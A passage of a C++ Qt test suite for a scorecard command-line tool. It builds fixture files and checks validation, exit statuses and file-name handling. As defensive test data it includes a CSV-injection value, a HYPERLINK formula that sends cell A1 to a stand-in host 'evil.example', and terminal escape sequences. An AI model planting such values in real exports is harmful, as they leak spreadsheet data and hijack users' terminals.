// Tests of quorval-cli: every command on good, stale, small-variant and refused
// scorecard files, its output formats, pictures, reports and exit statuses.
#include "Catalogue.h"
#include "CliRun.h"
#include "ProgramVersion.h"
#include "RadarChart.h"
#include "ScorecardBasics.h"
#include "ScorecardDocument.h"
#include "ScorecardFile.h"
#include "ScorecardFileContents.h"
#include "TrendChart.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLocale>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QtEndian>

#include <optional>

#include <csignal>
#include <sys/stat.h>
#include <sys/sysmacros.h>

namespace {

// The two option-state values the reader accepts on a state line. check's warnings name exactly
// these two numbers, and any other value counts as not selected. choose() writes Selected for a
// ticked option; every other state starts as Unselected.
constexpr int Selected = 17408;
constexpr int Unselected = 16384;

// The lines of a scorecard file, written out as the program writes them:
// Windows-1252 bytes, CR LF.
struct ScFile
{
    // Empty by default. bigFile() and smallFile() fill it in. The reader refuses any other
    // spelling, even a change of letter case, as lowercase.sc shows.
    QByteArray variant;
    QByteArray provider = "Exampleton";
    QByteArray details = "District A";
    QByteArray year = "2009/10";
    // Four contact lines come right after the year. The third is empty, so the assessment report
    // shows a bare "Fax:" label straight before "E-mail:".
    QList<QByteArray> contacts{"A. N. Assessor", "012 345 6789", "", "assessor@example.org"};
    QList<QByteArray> points;   // items, then the total
    QList<QByteArray> comments; // as many as points
    // 150 state lines follow the comment lines. With 26 points lines and 26 comment lines, a big
    // file ends on its 211th line. cut.sc's two warnings point at that line.
    QList<int> states = QList<int>(150, Unselected);

    // Ticks option `option` (from 1) of item `item` and writes `points` on the
    // item's points line; a stale file writes something else there.
    void choose(int item, int option, int pointsLine)
    {
        // The state index is worked out from firstOptionRow(item), with option counted from 1.
        // Nothing is cleared first, so choosing twice for one item leaves two selected states.
        states[firstOptionRow(item) + option - 2] = Selected;
        // points[item - 1] is the item's own points line. A big file's reader follows the tick
        // instead of this line (stale.sc). In a small file this line wins, and a tick that
        // disagrees with it is dropped (small-stale.sc).
        points[item - 1] = QByteArray::number(pointsLine);
    }

    // Lines in file order: version, variant, provider, details and year, the four contacts, the
    // points lines with the total last, one comment per points line, then the 150 states. Every
    // line ends in CR LF, the last one too. cut.sc removes that last line end to provoke its
    // warning.
    QByteArray bytes() const
    {
        QList<QByteArray> lines{ProgramVersionText, variant, provider, details, year};
        lines += contacts;
        lines += points;
        lines += comments;
        for (int state : states)
            lines.append(QByteArray::number(state));
        return lines.join("\r\n") + "\r\n";
    }
};

// A big-variant file with nothing ticked. Its 25 items plus the total line give 26 points lines
// and 26 comment lines. All points are "0" and all comments empty, so points[25] is the total
// line.
ScFile bigFile()
{
    ScFile file;
    file.variant = "BigMunicipality";
    file.points = QList<QByteArray>(26, "0");
    file.comments = QList<QByteArray>(26, "");
    return file;
}

// A small-variant file with nothing ticked: 22 items plus the total line make 23 points and
// comment lines. points[22] is therefore the total line that initTestCase fills in.
ScFile smallFile()
{
    ScFile file;
    file.variant = "SmallMunicipality";
    file.points = QList<QByteArray>(23, "0");
    file.comments = QList<QByteArray>(23, "");
    return file;
}

// The CSV item columns: the points of the answered items by item number;
// unanswered items and the items a small scorecard lacks are empty.
QByteArray itemColumns(std::initializer_list<std::pair<int, int>> points)
{
    // Always 25 columns, one for each big item; a small file leaves item23 to item25 empty.
    // Example: {{1, 4}, {3, 0}} gives "4,,0" followed by 22 commas. That is 25 fields in all,
    // joined without a trailing comma.
    QList<QByteArray> columns(25);
    for (const auto &[item, value] : points)
        columns[item - 1] = QByteArray::number(value);
    return columns.join(',');
}

QByteArray nulSeparated(const QList<QByteArray> &names)
{
    // The list --null reads: names joined by NUL bytes. A final "" in the list puts a NUL after
    // the last name, and the tool must not take that as an extra, empty name.
    return names.join('\0');
}

// The header summary prints before any record: five text columns, item1 to item25, total, the four
// category scores and the answered count. That is 36 columns, ending in CR LF like every record.
QByteArray csvHeader()
{
    QByteArray header = "file,variant,provider,details,year";
    for (int k = 1; k <= 25; ++k)
        header += ",item" + QByteArray::number(k);
    return header + ",total,financial,technical,institutional,social,answered\r\n";
}

// The scorecard as the main window holds it after File > Open.
bool openAsTheProgramDoes(const QString &path, ScorecardDocument &document)
{
    // read() fills contents, or error on refusal. The error is not looked at, because the callers
    // only need to know whether the file opened.
    ScorecardFileContents contents;
    ScorecardFileError error;
    if (!ScorecardFile::read(path, &contents, &error))
        return false;
    // A false return leaves the document as it was. Each caller wraps the call in QVERIFY, so a
    // refused test file stops that test before anything is compared.
    document.applyFile(contents);
    return true;
}

// Page sizes in points as pdfinfo reports them, one per page.
QList<QSizeF> pdfPageSizes(const QString &pdfinfo, const QString &path)
{
    // Asking for pages 1 to 9999 makes pdfinfo print a size line for every page instead of only
    // the first. The caller gets one size for each page of even a long report.
    QProcess process;
    process.start(pdfinfo, {QStringLiteral("-f"), QStringLiteral("1"), QStringLiteral("-l"),
                            QStringLiteral("9999"), path});
    // The result of the wait is not checked. If pdfinfo does not finish within a minute, whatever
    // it has printed so far is parsed.
    process.waitForFinished(60000);
    QList<QSizeF> sizes;
    const QList<QByteArray> lines = process.readAllStandardOutput().split('\n');
    for (const QByteArray &line : lines) {
        // "Page    1 size: 595.276 x 841.89 pts (A4)"
        if (!line.startsWith("Page ") || !line.contains(" size: "))
            continue;
        // The text after " size: " (seven characters) is simplified and split on blanks. For the
        // sample line, word 0 is 595.276, word 1 is "x" and word 2 is 841.89.
        const QList<QByteArray> words =
            line.mid(line.indexOf(" size: ") + 7).simplified().split(' ');
        sizes.append(QSizeF(words.value(0).toDouble(), words.value(2).toDouble()));
    }
    return sizes;
}

// A word of a PDF as pdftotext reads it, in the order the page draws it.
struct PdfWord
{
    // Counted by pdfWords from the page starts it sees, so the first page is 1.
    int page = 0; // from 1
    // Built from xMin/yMin and xMax/yMax, so top() is the smaller y and bottom() the larger one.
    QRectF box;   // in points, y downwards
    QString text;
};

QList<PdfWord> pdfWords(const QString &pdftotext, const QString &path)
{
    QProcess process;
    // -raw keeps the words in the order the content stream draws them. -bbox writes each word with
    // its box as XHTML. "-" sends that to standard output instead of a file.
    process.start(pdftotext,
                  {QStringLiteral("-raw"), QStringLiteral("-bbox"), path, QStringLiteral("-")});
    process.waitForFinished(60000);
    const QString xhtml = QString::fromUtf8(process.readAllStandardOutput());
    // One pattern matches both page starts and word elements. A single pass in document order can
    // therefore count pages while it collects words. Captures 1 to 4 are the box and 5 is the
    // word.
    static const QRegularExpression pattern(
        QStringLiteral("<page |<word xMin=\"([\\d.]+)\" yMin=\"([\\d.]+)\" xMax=\"([\\d.]+)\" "
                       "yMax=\"([\\d.]+)\">([^<]*)</word>"));
    QList<PdfWord> words;
    int page = 0;
    // Each "<page " match starts the next page, so the words that follow it get that page's
    // number. Page starts carry no box and add no word.
    for (const QRegularExpressionMatch &m : pattern.globalMatch(xhtml)) {
        if (m.captured(0).startsWith(QLatin1String("<page"))) {
            ++page;
            continue;
        }
        QString text = m.captured(5);
        // pdftotext writes XML entities. &amp; is undone last: undone first, "&amp;lt;" would
        // become "&lt;" and then "<", not the literal text "&lt;".
        text.replace(QLatin1String("&apos;"), QLatin1String("'"))
            .replace(QLatin1String("&quot;"), QLatin1String("\""))
            .replace(QLatin1String("&lt;"), QLatin1String("<"))
            .replace(QLatin1String("&gt;"), QLatin1String(">"))
            .replace(QLatin1String("&amp;"), QLatin1String("&"));
        // The box spans the two corners as given; no normalisation is needed, since the max values
        // are never below the min values in this output.
        words.append({page,
                      QRectF(QPointF(m.captured(1).toDouble(), m.captured(2).toDouble()),
                             QPointF(m.captured(3).toDouble(), m.captured(4).toDouble())),
                      text});
    }
    return words;
}

// All words in drawing order, one blank between them: a wrapped cell reads
// as one line of text.
QString joinedText(const QList<PdfWord> &words)
{
    QStringList texts;
    for (const PdfWord &word : words)
        texts.append(word.text);
    return texts.join(QLatin1Char(' '));
}

} // namespace

// Each test slot runs the tool at QUORVAL_CLI as a child process in one shared temporary folder.
// initTestCase fills the folder and cleanupTestCase removes it. Some tests add files there that
// later rows or tests meet again, such as keep.sc's links, pipe.png and list.txt.
class TestCli final : public QObject
{
    Q_OBJECT

private:
    // Made when the test object is; initTestCase checks it is valid before writing anything into
    // it.
    QTemporaryDir m_dir;

    // The tool runs with this folder as its working directory. The relative names the rows pass as
    // arguments and the paths the tests check therefore name the same files.
    QString path(const QString &name) const { return m_dir.filePath(name); }

    // QVERIFY and QCOMPARE in a helper only return from the helper. The calling test goes on, but
    // it is already marked as failed.
    void write(const QString &name, const QByteArray &bytes) const
    {
        QFile file(path(name));
        QVERIFY(file.open(QIODevice::WriteOnly));
        QCOMPARE(file.write(bytes), bytes.size());
    }

    // The environment defaults to the test's own. When outputFile is given, the tool's standard
    // output goes straight into that file; that is how the full-device test aims it. Standard
    // input is neither written nor closed, so a tool that read it would wait.
    Run run(const QStringList &arguments,
            const QProcessEnvironment &environment = QProcessEnvironment::systemEnvironment(),
            const QString &outputFile = QString()) const
    {
        QProcess process;
        process.setWorkingDirectory(m_dir.path());
        process.setProcessEnvironment(environment);
        if (!outputFile.isEmpty())
            process.setStandardOutputFile(outputFile);
        // QUORVAL_CLI is the tool's path, a string macro set by the build. runScript hands the
        // same path to the shell as "$0".
        process.start(QStringLiteral(QUORVAL_CLI), arguments);
        return Run::of(process);
    }

    // A missing or unreadable file reads as empty bytes. Callers compare against pictures and
    // tables they know are non-empty, so that case fails the comparison.
    QByteArray contents(const QString &name) const
    {
        QFile file(path(name));
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    }

    // Runs `program` in the temporary folder; `input`, when given, is its
    // whole standard input.
    Run runProgram(const QString &program, const QStringList &arguments,
                   const std::optional<QByteArray> &input) const
    {
        QProcess process;
        process.setWorkingDirectory(m_dir.path());
        process.start(program, arguments);
        // Closing the write channel ends the tool's standard input after the bytes, so a read of
        // "-" reaches its end. std::nullopt leaves the channel open. An empty QByteArray writes
        // nothing and closes it at once.
        if (input) {
            process.write(*input);
            process.closeWriteChannel();
        }
        return Run::of(process);
    }

    // A shell script run in the temporary folder with "$0" the tool: the way
    // to hand it names that are not UTF-8, which QProcess's arguments cannot
    // carry.
    Run runScript(const QString &script) const
    {
        // sh -c takes the word after the script as "$0", so a script calls the tool as "$0". The
        // script builds odd names at run time with printf escapes, and its standard input is empty
        // and closed.
        return runProgram(QStringLiteral("/bin/sh"),
                          {QStringLiteral("-c"), script, QStringLiteral(QUORVAL_CLI)},
                          QByteArray());
    }

    // Whether the file of the name given as bytes exists in the temporary folder.
    bool existsByBytes(const QByteArray &name) const
    {
        struct stat status;
        // The name is appended as raw bytes to the encoded folder path and given to stat(), so a
        // name that is not UTF-8 is looked up byte for byte. Only success matters; the status
        // itself is thrown away.
        return ::stat((QFile::encodeName(m_dir.path()) + '/' + name).constData(), &status) == 0;
    }

private Q_SLOTS:
    void initTestCase();
    void cleanupTestCase();

    // QTest calls each name_data slot first and then runs its namesake once for every row added
    // there. The rows' values are fetched by column name with QFETCH.
    void check_data();
    void check();
    void fileNames_data();
    void fileNames();

    void otherCommandsPrintNoWarnings_data();
    void otherCommandsPrintNoWarnings();
    void summaryCsv_data();
    void summaryCsv();
    void summaryCsvQuoting_data();
    void summaryCsvQuoting();
    void summaryStats_data();
    void summaryStats();
    void summaryJson();
    void summaryJsonOfRefusedFilesOnly();
    void summaryUsage_data();
    void summaryUsage();
    void summaryReportsAnOutputThatCannotBeWritten();
    void killedOutputsLeaveOldOrNew();
    void fileLists_data();
    void fileLists();
    void emptyFileList_data();
    void emptyFileList();
    void fileListFailures_data();
    void fileListFailures();

    void diagram_data();
    void diagram();
    void diagramFailures_data();
    void diagramFailures();
    void outputEndings_data();
    void outputEndings();

    void outputNeverReplacesTheScorecard_data();
    void outputNeverReplacesTheScorecard();
    void outputNeverReplacesAnExistingScorecard_data();
    void outputNeverReplacesAnExistingScorecard();

    void report_data();
    void report();
    void reportFailures_data();
    void reportFailures();
    void reportTitleAndPageNumbers_data();
    void reportTitleAndPageNumbers();
    void assessmentPointsAboveTheMaximum_data();
    void assessmentPointsAboveTheMaximum();

    void helpAndVersion_data();
    void helpAndVersion();

    void assessmentReport();
    void assessmentNextStepsByGain();
    void compareCsv_data();
    void compareCsv();
    void compareJson();
    void compareDiagram();
    void compareReport();
    void compareAndTrendFailures_data();
    void compareAndTrendFailures();
    void trend();
    void trendCharts();

    void providerTrimmed_data();
    void providerTrimmed();
    void textSafeInSpreadsheetAndTerminal_data();
    void textSafeInSpreadsheetAndTerminal();
    void byteOrderMark_data();
    void byteOrderMark();
    void tableOutputUsage_data();
    void tableOutputUsage();
    void tableToFile_data();
    void tableToFile();
    void workbooks_data();
    void workbooks();
    void workbookRefusals_data();
    void workbookRefusals();
    void tablesRunOnQtCore_data();
    void tablesRunOnQtCore();

    void manualNamesEveryWarning_data();
    void manualNamesEveryWarning();

private:
    // Returns no words when pdftotext is missing. The tests that call it skip before that point
    // when the tool is absent.
    QList<PdfWord> pdfWordsOf(const QString &name) const;
    // A Python with openpyxl, or empty.
    QString openpyxlPython() const;
};

void TestCli::initTestCase()
{
    // A failure in initTestCase makes QTest skip every test function. A folder that could not be
    // made therefore stops the run here rather than in each test.
    QVERIFY(m_dir.isValid());

    // Items 1, 2 and 3 answered with 4, 3 and 0 points.
    ScFile good = bigFile();
    // The total line must agree with the ticks for good.sc to read cleanly: 4 + 3 + 0 = 7. Item
    // 3's fifth option is worth 0 yet still counts as answered, giving 3 answered items.
    good.choose(1, 1, 4);
    good.choose(2, 2, 3);
    good.choose(3, 5, 0);
    good.points[25] = "7";
    // Only the first item has a comment; the others stay empty, like an unedited scorecard.
    good.comments[0] = "Balance audited";
    write(QStringLiteral("good.sc"), good.bytes());

    // Item 5's option ticked, but saved before the points were brought up to
    // date; item 6's points line claims 4 with nothing ticked.
    ScFile stale = bigFile();
    // points[5] is item 6's points line, since items count from 1. summary must report item 5 as 4
    // points, nothing for item 6, a total of 4 and one answered item.
    stale.choose(5, 1, 0);
    stale.points[5] = "4";
    write(QStringLiteral("stale.sc"), stale.bytes());

    // Small items have other maxima: item 1 is worth 5 at best, item 2's third
    // option 3 of 5.
    ScFile small = smallFile();
    small.choose(1, 1, 5);
    small.choose(2, 3, 3);
    small.points[22] = "8";
    write(QStringLiteral("small.sc"), small.bytes());

    // A small file's points lines are the truth: a tick whose points line
    // disagrees is dropped.
    ScFile smallStale = smallFile();
    // The tick on item 1 has a points line of 0. Because a small file's points lines win, summary
    // shows nothing answered and a total of 0, and check does not warn.
    smallStale.choose(1, 1, 0);
    write(QStringLiteral("small-stale.sc"), smallStale.bytes());

    ScFile badPoints = bigFile();
    badPoints.points[5] = "x";
    write(QStringLiteral("bad.sc"), badPoints.bytes());

    ScFile lowerCase = bigFile();
    // The variant differs from the real name only in letter case. check refuses it on the file's
    // second line and quotes both accepted names.
    lowerCase.variant = "bigmunicipality";
    write(QStringLiteral("lowercase.sc"), lowerCase.bytes());

    // Two assessments of one municipality: a year later item 2 is better,
    // item 4 is answered for the first time, item 19 fell (and with it the
    // institutional score), items 5 to 18 stay unanswered.
    const auto answered = [](ScFile file, std::initializer_list<std::array<int, 3>> choices) {
        for (const auto &[item, option, points] : choices)
            file.choose(item, option, points);
        return file;
    };
    // Total 4 + 3 + 1 + 4 + 4 + 2 = 18 over six answered items. compareCsv_data expects these
    // points, such as item 19 at 4 and item 2 at 3.
    ScFile earlier =
        answered(bigFile(), {{1, 1, 4}, {2, 2, 3}, {3, 4, 1}, {19, 1, 4}, {20, 1, 4}, {21, 3, 2}});
    earlier.points[25] = "18";
    write(QStringLiteral("e1.sc"), earlier.bytes());
    // Total 4 + 4 + 1 + 3 + 2 + 4 + 4 + 3 = 25 over eight items. Against e1.sc the change is +7.
    // Item 19's third option is worth 2, hence its -2. Item 4 is new, so its change stays empty.
    ScFile later = answered(bigFile(), {{1, 1, 4},
                                        {2, 1, 4},
                                        {3, 4, 1},
                                        {4, 2, 3},
                                        {19, 3, 2},
                                        {20, 1, 4},
                                        {21, 1, 4},
                                        {23, 2, 3}});
    later.year = "2010/11";
    later.points[25] = "25";
    write(QStringLiteral("e2.sc"), later.bytes());
    // The next year, every item at its best; the name with blanks around it.
    ScFile best = bigFile();
    best.year = "2011/12";
    best.provider = "  Exampleton ";
    for (int item = 1; item <= 25; ++item)
        best.choose(item, 1, 4);
    best.points[25] = "100";
    write(QStringLiteral("e3.sc"), best.bytes());
    // Same variant and year as good.sc but another provider. trend refuses it beside e1.sc and
    // e3.sc and names both providers.
    ScFile other = bigFile();
    other.provider = "Othertown";
    write(QStringLiteral("other.sc"), other.bytes());
    // Small files of the same provider. Totals 5 + 2 = 7 and 4 + 3 = 7, so compare reports a total
    // change of 0, while item 1 falls by 1 and item 22 rises by 1.
    ScFile smallEarlier = answered(smallFile(), {{1, 1, 5}, {22, 2, 2}});
    smallEarlier.points[22] = "7";
    write(QStringLiteral("s1.sc"), smallEarlier.bytes());
    ScFile smallLater = answered(smallFile(), {{1, 2, 4}, {22, 1, 3}});
    smallLater.points[22] = "7";
    write(QStringLiteral("s2.sc"), smallLater.bytes());
    // Damage the reader lets through: the last state cut from 17408 to 174
    // without its line end; a small item worth a value no option offers.
    QByteArray cut = bigFile().bytes();
    // chop(7) takes off the last state line with its CR LF, seven bytes. "174" goes in its place
    // with no line end, so the 211th line draws both warnings that check_data expects.
    cut.chop(7);
    write(QStringLiteral("cut.sc"), cut + "174");
    ScFile odd = smallFile();
    // points[1] is item 2's points line, the file's 11th line. The reader lets it through with a
    // warning naming item 2 and 999.
    odd.points[1] = "999";
    write(QStringLiteral("odd.sc"), odd.bytes());
    // Three named pipes, one for each kind of path the refusal tests aim at: a scorecard, a bitmap
    // and a report. The folder is new, so mkfifo must succeed here.
    for (const char *pipe : {"pipe.sc", "pipe.bmp", "pipe.pdf"})
        QCOMPARE(::mkfifo(QFile::encodeName(path(QLatin1String(pipe))).constData(), 0600), 0);

    // Text a spreadsheet would run as a formula, and control characters a
    // terminal would obey: an escape sequence, and 0x9D, a C1 control where
    // Windows-1252 has a gap.
    ScFile formula = bigFile();
    // The file name =1+1.sc starts with "=" as well, so the CSV's file column must also get the
    // apostrophe. Item 1's second option and total line give the 3 points the rows expect.
    formula.provider = "=HYPERLINK(\"http://evil.example/?x=\"&A1,\"Click\")";
    formula.details = "+1+2";
    formula.year = "@SUM(1+1)";
    formula.choose(1, 2, 3);
    formula.points[25] = "3";
    write(QStringLiteral("=1+1.sc"), formula.bytes());
    ScFile control = bigFile();
    // The escape byte starts a terminal sequence. The details line carries a BEL at its end as
    // well as the 0x9D byte.
    control.provider = "Esc\x1b[2Jgone";
    control.details = "osc\x9d"
                      "0;title\x07";
    // A year beginning with a minus is text that a spreadsheet could read as a formula. The
    // summary CSV prefixes it with an apostrophe, as textSafeInSpreadsheetAndTerminal_data
    // expects.
    control.year = "-2010";
    write(QStringLiteral("control.sc"), control.bytes());

    // Ten option states short (seven bytes each): line 202 is the first missing.
    write(QStringLiteral("short.sc"), bigFile().bytes().left(bigFile().bytes().size() - 70));

    // A name a NUL-separated list can hold and a line of a list cannot.
    write(QStringLiteral("odd name\r.sc"), small.bytes());
    // A device of our own to write onto: a null device, so a slip that wrote
    // to it would harm nothing. Only the superuser may make one.
    ::mknod(QFile::encodeName(path(QStringLiteral("device.bmp"))).constData(), S_IFCHR | 0666,
            makedev(1, 3));
}

// QTemporaryDir cannot remove the names that are not UTF-8 the tests make;
// rm takes any name.
void TestCli::cleanupTestCase()
{
    // "--" stops rm from reading the path as options. The result is not checked, since nothing
    // follows the cleanup.
    runProgram(QStringLiteral("/bin/rm"),
               {QStringLiteral("-rf"), QStringLiteral("--"), m_dir.path()}, QByteArray());
}

// Exit statuses throughout: 0 when every file was read, 1 when one was refused (or, with --strict,
// warned about), 2 for wrong usage. check prints only on standard error.
void TestCli::check_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("errors");

    QTest::newRow("good, stale and small files")
        << QStringList{"check", "good.sc", "stale.sc", "small.sc", "small-stale.sc"} << 0
        << QByteArray();
    QTest::newRow("points line not a number")
        << QStringList{"check", "bad.sc"} << 1
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n");
    QTest::newRow("variant in other letter case")
        << QStringList{"check", "lowercase.sc"} << 1
        << QByteArray("lowercase.sc: line 2: not a scorecard file: ''bigmunicipality'' is not "
                      "\"BigMunicipality\" or \"SmallMunicipality\"\n");
    QTest::newRow("file cut short")
        << QStringList{"check", "short.sc"} << 1
        << QByteArray("short.sc: line 202: '''' is not a valid integer value\n");
    QTest::newRow("missing file") << QStringList{"check", "missing.sc"} << 1
                                  << QByteArray("missing.sc: No such file or directory\n");
    // The files around the refused one are read without a word. Only bad.sc's line reaches
    // standard error, yet the exit status is 1.
    QTest::newRow("only the refused one of several is named")
        << QStringList{"check", "good.sc", "bad.sc", "small.sc"} << 1
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n");
    const QByteArray cutWarnings =
        "cut.sc: line 211: warning: option state 174 is neither 16384 nor 17408; it counts as "
        "not selected\n"
        "cut.sc: line 211: warning: the last line has no line end; the file may have been cut "
        "short\n";
    // Warnings alone leave the exit status at 0. Both lines name the damaged file and the line
    // where the damage shows.
    QTest::newRow("damage is a warning")
        << QStringList{"check", "cut.sc", "good.sc"} << 0 << cutWarnings;
    // --strict prints the same two lines, whatever the file order, and turns the run's status into
    // 1.
    QTest::newRow("--strict: a warning is a refusal")
        << QStringList{"check", "--strict", "good.sc", "cut.sc"} << 1 << cutWarnings;
    QTest::newRow("--strict over clean files")
        << QStringList{"check", "--strict", "good.sc", "small.sc"} << 0 << QByteArray();
    // The reader keeps 999 as item 2's points and warns, because no option of the small item
    // offers that value.
    QTest::newRow("points no option offers")
        << QStringList{"check", "odd.sc"} << 0
        << QByteArray("odd.sc: line 11: warning: no option of item 2 is worth 999 points\n");
    // Opening a FIFO for reading blocks until a writer appears. The row only finishes if the tool
    // refuses the pipe by its type before opening it, and it then still reads good.sc.
    QTest::newRow("a named pipe is refused at once")
        << QStringList{"check", "pipe.sc", "good.sc"} << 1
        << QByteArray("pipe.sc: it is not a regular file\n");
    // /dev/zero would never reach an end; it is refused for not being a regular file, like the
    // pipe.
    QTest::newRow("a device") << QStringList{"check", "/dev/zero"} << 1
                              << QByteArray("/dev/zero: it is not a regular file\n");
    QTest::newRow("file name after --")
        << QStringList{"check", "--", "good.sc"} << 0 << QByteArray();
    // Usage errors exit 2, print nothing on standard output, and end with the hint naming the
    // command's own --help.
    QTest::newRow("no file") << QStringList{"check"} << 2
                             << QByteArray(
                                    "quorval-cli check: no file given\n"
                                    "Try 'quorval-cli check --help' for more information.\n");
    QTest::newRow("unknown option")
        << QStringList{"check", "--frobnicate", "good.sc"} << 2
        << QByteArray("quorval-cli check: Unknown option 'frobnicate'.\n"
                      "Try 'quorval-cli check --help' for more information.\n");
}

// In every row standard output stays empty. check's whole report is the exit status and standard
// error.
void TestCli::check()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, errors);

    const Run result = run(arguments);
    QCOMPARE(result.exitCode, exitCode);
    QCOMPARE(result.err, errors);
    QCOMPARE(result.out, QByteArray());
}

// Each row is a shell script, so names with raw bytes, newlines or links can be made with printf,
// cp and ln before the tool runs.
void TestCli::fileNames_data()
{
    QTest::addColumn<QString>("script"); // "$0" is quorval-cli
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("output"); // a part of standard output
    QTest::addColumn<QByteArray>("errors");
    QTest::addColumn<QByteArray>("written"); // the name of a file it must write

    // 'lat\351.sc' is "lat" with e acute in Latin-1: not UTF-8.
    const QString latin = QStringLiteral("cp good.sc \"$(printf 'lat\\351.sc')\" && ");
    QTest::newRow("input name not UTF-8")
        << latin + QStringLiteral("\"$0\" check --strict \"$(printf 'lat\\351.sc')\"") << 0
        << QByteArray() << QByteArray() << QByteArray();
    // The CSV is bytes, so the file column holds the name's byte unchanged, right after the CR LF
    // that ends the header.
    QTest::newRow("the CSV names it byte for byte")
        << latin + QStringLiteral("\"$0\" summary \"$(printf 'lat\\351.sc')\"") << 0
        << QByteArray("\r\nlat\xe9.sc,BigMunicipality,") << QByteArray() << QByteArray();
    QTest::newRow("the JSON keeps the byte as an escape")
        << latin + QStringLiteral("\"$0\" summary --format json \"$(printf 'lat\\351.sc')\"") << 0
        << QByteArray("\"file\": \"lat\\udce9.sc\"") << QByteArray() << QByteArray();
    QTest::newRow("input name not UTF-8 from a list")
        << latin + QStringLiteral("printf 'lat\\351.sc\\n' | \"$0\" summary --files-from -") << 0
        << QByteArray("\r\nlat\xe9.sc,BigMunicipality,") << QByteArray() << QByteArray();
    // In messages the byte appears as \xE9, so standard error gets only ASCII for it.
    QTest::newRow("a missing name not UTF-8 is shown escaped")
        << QStringLiteral("\"$0\" check \"$(printf 'miss\\351.sc')\"") << 1 << QByteArray()
        << QByteArray("miss\\xE9.sc: No such file or directory\n") << QByteArray();
    QTest::newRow("output name not UTF-8")
        << QStringLiteral("\"$0\" diagram good.sc -o \"$(printf 'pic\\351.png')\"") << 0
        << QByteArray() << QByteArray() << QByteArray("pic\xe9.png");
    QTest::newRow("report name not UTF-8")
        << QStringLiteral("\"$0\" report good.sc --section summary --dpi 72 -o "
                          "\"$(printf 'rep\\351.pdf')\"")
        << 0 << QByteArray() << QByteArray() << QByteArray("rep\xe9.pdf");
    // The longest name a folder holds: the temporary file beside it must not
    // need a longer one.
    const QByteArray longest = QByteArray(251, 'n') + ".png";
    QTest::newRow("output name of 255 bytes")
        << QStringLiteral("\"$0\" diagram good.sc -o ") + QLatin1String(longest) << 0
        << QByteArray() << QByteArray() << longest;
    // The existing target is a copy of good.sc. Replacing it is refused with exit 1, and its name
    // is shown escaped in the message.
    QTest::newRow("a refused output not UTF-8 is shown escaped")
        << QStringLiteral("cp good.sc \"$(printf 'keep\\351.png')\" && "
                          "\"$0\" diagram good.sc -o \"$(printf 'keep\\351.png')\"")
        << 1 << QByteArray()
        << QByteArray("keep\\xE9.png: it is a scorecard file; an output never replaces one\n")
        << QByteArray();
    // The newline in the name is written as \n, so the refusal stays on one line of standard
    // error.
    QTest::newRow("newline in a refused file's name: one line")
        << QStringLiteral("cp bad.sc \"$(printf 'bad\\nname.sc')\" && "
                          "\"$0\" check \"$(printf 'bad\\nname.sc')\"")
        << 1 << QByteArray()
        << QByteArray("bad\\nname.sc: line 15: ''x'' is not a valid integer value\n")
        << QByteArray();
    QTest::newRow("newline in an output's name: one line")
        << QStringLiteral("\"$0\" diagram good.sc -o \"$(printf 'no\\nfolder/x.png')\"") << 1
        << QByteArray() << QByteArray("no\\nfolder/x.png: No such file or directory\n")
        << QByteArray();
    // lines-link.png is a symbolic link to the scorecard being drawn. Writing through it would
    // replace the input itself, which is wrong usage (exit 2), and the message escapes the
    // scorecard's newline.
    QTest::newRow("newline in the name of the file the output would replace")
        << QStringLiteral("cp good.sc \"$(printf 'two\\nlines.sc')\" && "
                          "ln -s \"$(printf 'two\\nlines.sc')\" lines-link.png && "
                          "\"$0\" diagram \"$(printf 'two\\nlines.sc')\" -o lines-link.png")
        << 2 << QByteArray()
        << QByteArray("quorval-cli diagram: the output would replace the scorecard file "
                      "two\\nlines.sc itself\n"
                      "Try 'quorval-cli diagram --help' for more information.\n")
        << QByteArray();
    // The tool is copied with its drawing module into a folder whose name is not UTF-8. moved.png
    // must appear, so the moved tool still finds the module beside it.
    QTest::newRow("the tool in a folder whose name is not UTF-8 finds its drawing module")
        << QStringLiteral("d=\"$(printf 'tool\\351')\" && mkdir \"$d\" && "
                          "cp \"$0\" \"$(dirname \"$0\")/quorval-cli-drawing.so\" \"$d/\" && "
                          "\"$d/quorval-cli\" diagram good.sc -o moved.png")
        << 0 << QByteArray() << QByteArray() << QByteArray("moved.png");
    // Both names appear in one message: the first as given, the second with its byte escaped.
    QTest::newRow("compare names both files escaped")
        << QStringLiteral("cp s2.sc \"$(printf 's\\351.sc')\" && "
                          "\"$0\" compare e1.sc \"$(printf 's\\351.sc')\"")
        << 1 << QByteArray()
        << QByteArray("quorval-cli compare: e1.sc is a BigMunicipality scorecard and s\\xE9.sc a "
                      "SmallMunicipality one; only scorecards of the same variant can be "
                      "compared\n")
        << QByteArray();
}

// Every name the system allows works, as input and as output; messages show
// it on one line with odd bytes escaped, tables keep it as it is.
void TestCli::fileNames()
{
    // Scripts print whole tables, so standard output is only searched for the row's part, while
    // standard error must match exactly.
    QFETCH(QString, script);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, output);
    QFETCH(QByteArray, errors);
    QFETCH(QByteArray, written);

    const Run result = runScript(script);
    QCOMPARE(result.err, errors);
    QCOMPARE(result.exitCode, exitCode);
    QVERIFY2(result.out.contains(output), result.out.constData());
    if (!written.isEmpty())
        QVERIFY(existsByBytes(written));
}

void TestCli::otherCommandsPrintNoWarnings_data()
{
    QTest::addColumn<QStringList>("arguments");
    // cut.sc and odd.sc each draw warnings from check, and these commands must read them without a
    // word.
    QTest::newRow("summary") << QStringList{"summary", "cut.sc", "odd.sc"};
    QTest::newRow("diagram") << QStringList{"diagram", "cut.sc", "-o", "cut.png"};
    QTest::newRow("report") << QStringList{"report", "odd.sc", "--section", "summary",
                                           "--dpi",  "72",     "-o",        "odd.pdf"};
}

// Warnings are check's business: the other commands read damaged files as
// the program opens them, without a word, and Qt's notes on a server without
// a runtime folder stay out of their output too.
void TestCli::otherCommandsPrintNoWarnings()
{
    QFETCH(QStringList, arguments);
